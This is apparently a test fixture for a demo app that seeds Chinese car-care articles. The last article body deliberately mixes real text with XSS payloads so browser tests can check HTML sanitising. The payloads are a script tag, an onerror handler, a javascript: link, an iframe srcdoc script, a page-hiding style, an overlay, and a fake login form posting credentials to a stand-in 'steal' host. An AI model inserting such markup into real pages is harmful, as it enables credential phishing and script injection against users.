// Car-care articles of the demo: list fields plus the HTML body and replies of the single view.

import { localTime } from './catalogue'
import type { ArticleWire as WireArticle } from '../../src/api/articles'
import type { ServerReply } from './community'

export interface Article extends Omit<WireArticle, 'id' | 'replies'> {
  id: number
  /** HTML as the article's authors wrote it; the app cleans it before showing it. */
  body: string
  /** Oldest first; `reply_count` follows their number. */
  replies: ServerReply[]
}

/** The flag that a script slipped into an article would set; browser tests read it. */
export const HOSTILE_FLAG = '__articleScriptRan'

const flag = `window.${HOSTILE_FLAG}=1`

// The last article hides hostile pieces among real text, so that the app's cleaning can be seen to work.
const HOSTILE_BODY = [
  '<h2>雨季行车注意事项</h2>',
  '<p>雨天路面湿滑，<strong>刹车距离会明显变长</strong>，请提前减速。</p>',
  `<script>${flag}</script>`,
  '<ul><li>打开近光灯</li><li>与前车保持两倍车距</li></ul>',
  `<img src="x" onerror="${flag}">`,
  `<p>更多内容见 <a href="javascript:${flag}">这里</a>。</p>`,
  `<iframe srcdoc="<script>parent.${flag}</script>"></iframe>`,
  '<style>.page{display:none!important}</style>',
  '<form action="https://login.example.net/steal" method="post"><p>会员验证</p><input name="user" placeholder="手机号"><input type="password" name="pwd" placeholder="密码"><button type="submit">登录</button></form>',
  '<div class="article-overlay" style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,0.4)">活动抽奖</div>',
  '<p>积水路段<b>不要</b>强行通过。</p>',
].join('')

const texts: Array<[string, string, string]> = [
  [
    '长途自驾前必做的五项检查',
    '出发前花半小时检查胎压、机油、刹车、灯光和备胎，能避开路上大多数麻烦。本文按顺序带你逐项过一遍，并给出每一项的判断标准和常见误区，新手也能照着做。',
    '<h2>出发前的五项检查</h2><p>长途出发前，建议按下面的顺序检查：</p><ol><li><strong>胎压</strong>与胎纹深度</li><li>机油液位与颜色</li><li>刹车油与刹车片厚度</li><li>灯光与雨刮</li><li>备胎与随车工具</li></ol><p><img src="/img/article/body1_640x360.png" alt="检查胎压"></p><h3>小贴士</h3><p>每一项都不费时，却能让旅途<b>安心许多</b>。</p>',
  ],
  [
    '冬季用车：玻璃水和电瓶怎么选',
    '气温降到零度以下，普通玻璃水会结冰，老化的电瓶也容易亏电。这里讲清楚冰点怎么看、电瓶寿命怎么判断。',
    '<h2>玻璃水</h2><p>选择玻璃水时，冰点应比当地最低气温再低 <strong>10℃</strong> 左右。</p><h2>电瓶</h2><ul><li>一般三到五年更换一次</li><li>启动无力时先检查电压</li></ul><p><img src="/img/article/body2_640x400.png" alt="电瓶"></p>',
  ],
  [
    '刹车片多久换一次？',
    '刹车片的更换周期和驾驶习惯关系很大，看里程不如看厚度。教你三种自己就能做的判断方法。',
    '<p>多数刹车片剩余厚度低于 <b>3mm</b> 时就该更换。</p><ol><li>看厚度</li><li>听声音</li><li>看仪表盘提示</li></ol><p>听到金属摩擦声时请尽快到店检查。</p>',
  ],
  [
    '车内异味的三个来源',
    '空调滤芯、脚垫下的积水和座椅缝隙里的残渣，是车内异味最常见的三个来源，逐一处理就能清爽。',
    '<h3>逐一处理</h3><p>先换<strong>空调滤芯</strong>，再晾晒脚垫，最后用吸尘器清理座椅缝隙。</p>',
  ],
  ['雨季行车注意事项', '雨天路滑视线差，掌握这几点能让雨中驾驶更从容。', HOSTILE_BODY],
]

export function seedArticles(now: Date = new Date(), offsetMin?: number): Article[] {
  const ago = (hours: number) => localTime(new Date(now.getTime() - hours * 3600_000), offsetMin)
  return texts.map(([title, overview, body], i) => {
    // Replies by club guests; some were edited later, so their two times differ.
    const replies: ServerReply[] = Array.from({ length: (i + 2) % 3 }, (_, r) => ({
      author: [-3, -4][r],
      content: ['很实用，收藏了。', '上周刚按这个检查过，确实有用。'][r],
      created_at: ago(30 - r * 5),
      updated_at: ago(r === 0 ? 2 : 20),
    }))
    return {
      id: i + 1,
      title,
      overview,
      banner: `article/${i + 1}_480x320.png`,
      like: i === 3 ? 0 : 12 + i * 7,
      reply_count: replies.length,
      created_at: ago((i + 1) * 24),
      body,
      replies,
    }
  })
}

/** The fields that the article list carries. */
export function articleListEntry(a: Article) {
  const { body: _body, replies: _replies, ...rest } = a
  return rest
}
